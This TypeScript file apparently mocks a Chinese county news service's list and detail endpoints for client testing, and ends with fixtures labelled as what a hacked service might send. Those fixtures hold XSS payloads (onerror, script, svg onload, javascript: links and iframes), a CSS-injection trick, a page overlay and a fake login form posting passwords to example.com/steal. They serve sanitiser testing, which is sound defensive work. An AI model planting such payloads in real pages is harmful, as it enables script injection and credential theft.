import type { Call } from '../frame/call'
import { pictureUrl } from '../frame/uploads'
import { article, articleHtml, type Article } from './articles'

export const PHONE_NEWSPAPER = 196
const PARTY_BUILDING = 2258
const LARGE = 104
const TEXT_PAGE = 0
const PICTURE_PAGE = 1

/** How many items a column holds. */
export const columnLength = (call: Call) => call.world.wishes.newsCount ?? 36

/** Which articles have pictures, a document, sound or a video, by their place in a column. */
const withPictures = (order: number) => order % 9 === 6
const withDocument = (order: number) => order % 9 === 2
const withSound = (order: number) => order % 9 === 4
const withVideo = (order: number) => order % 9 === 7
const isHostile = (classId: number, order: number) => classId === PARTY_BUILDING && order === 3

const idOf = (classId: number, order: number) => classId * 10_000 + order

function titleOf(classId: number, order: number, { title, time }: Article) {
  if (isHostile(classId, order)) return HOSTILE_TITLE
  if (classId !== PHONE_NEWSPAPER) return title
  const date = new Date(time)
  return `先锋手机报　${date.getMonth() + 1}月${date.getDate()}日　${title.split('，')[0]}`
}

/** A row of a news list: three pictures, a large one, a small one or none, in turn. */
export function newsItem(call: Call, classId: number, order: number) {
  const told = article(call.world, order, classId)
  const { time, pictures } = told
  const addresses = pictures.map((name) => pictureUrl(call, name))
  const shown = [1, 3, 0, 1][order % 4]
  const Id = idOf(classId, order)
  return {
    Id,
    ClassId: classId,
    NewsTitle: titleOf(classId, order, told),
    NewsIntro: told.intro,
    NewsOrigin: '清河融媒',
    PostTime: time,
    ThemePic: classId === PHONE_NEWSPAPER ? addresses.slice(0, 1) : shown ? addresses[0] : '',
    ThemePicArr: addresses.slice(0, shown),
    TemplateId: order % 8 === 3 ? LARGE : 0,
    LinkUrl: `${call.base}/news-site/moru2.0/get/news/detail?format=json&newsId=${Id}`,
    PageType: withPictures(order) ? PICTURE_PAGE : TEXT_PAGE,
    NewsClicks: 120 + ((order * 37) % 900),
  }
}

export function newsPage(call: Call, classId: number) {
  const orders = call.page(Array.from({ length: columnLength(call) }, (_, order) => order))
  return orders.map((order) => newsItem(call, classId, order))
}

export function newsDetail(call: Call, id: number) {
  const [classId, order] = [Math.floor(id / 10_000), id % 10_000]
  const told = article(call.world, order, classId)
  const { intro, paragraphs, pictures, time } = told
  const addresses = pictures.map((name) => pictureUrl(call, name))
  const file = (FileID: number, FileName: string, name: string) => ({
    FileID,
    FileName,
    FileUrl: pictureUrl(call, name),
    FileType: name.split('.')[1],
  })
  const files = withDocument(order)
    ? [file(1, '冬季学习安排.pdf', 'study-plan.pdf'), file(2, '现场.jpg', 'room-1.jpg')]
    : []
  const video = `<p><video autoplay width="900"><source src="${pictureUrl(call, 'lesson.mp4')}"></video></p>`
  const link = `<p>更多内容见<a href="${call.base}/mobile-site/news">平台移动站</a>。</p>`
  return {
    Id: id,
    ClassId: classId,
    NewsTitle: titleOf(classId, order, told),
    NewsOrigin: '清河融媒',
    RegionName: '云江省清河县',
    PostTime: time,
    NewsContent: isHostile(classId, order)
      ? HOSTILE_BODY
      : articleHtml(paragraphs, addresses.slice(0, 2)) + (withVideo(order) ? video : '') + link,
    ThemePic: '责任编辑：苏晴',
    LinkUrl: withSound(order) ? pictureUrl(call, 'reading.mp3') : '',
    SharedUrl: `${call.base}/mobile-site/news?id=${id}`,
    FileEntityList: files,
    NewsFileEntity: files.map((one) => ({ ...one, FileSize: 173_178 })),
    PicContent: withPictures(order)
      ? addresses.map((NewsPic, at) => ({ NewsPic, NewsIntro: at ? paragraphs[at] : intro }))
      : [],
  }
}

// What a careless or hacked service might send. Any script that runs sets `window.ran`.
const HOSTILE_TITLE =
  '<b>提醒</b>：不要轻信陌生<img src="x" onerror="window.ran=1">' +
  // The last value has an open quote. Copied in front of the first, it would make `position:fixed` a style of its own.
  `<span style='background-color:var(--a, ");position:fixed;inset:0;x:" );color:var(--b, "'>链接</span>`
const HOSTILE_BODY = `<p onclick="window.ran=2">近期有人冒充工作人员发送链接，请大家注意辨别。</p>
<script>window.ran=3</script>
<img src="x" onerror="window.ran=4">
<svg onload="window.ran=5"><script>window.ran=6</script></svg>
<iframe src="javascript:parent.ran=7"></iframe><iframe srcdoc="<script>parent.ran=8</script>"></iframe>
<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:#fff">被遮住的页面</div>
<form action="https://example.com/steal"><input name="password"><button>登录</button></form>
<p><a href="javascript:window.ran=9">点击领取</a> <a href="data:text/html,<script>1</script>">查看详情</a></p>
<table border="1"><tr><td>正规网站</td><td>可疑网站</td></tr><tr><td>域名固定</td><td>域名多变</td></tr></table>
<p>如有疑问，请拨打服务热线核实。</p>`
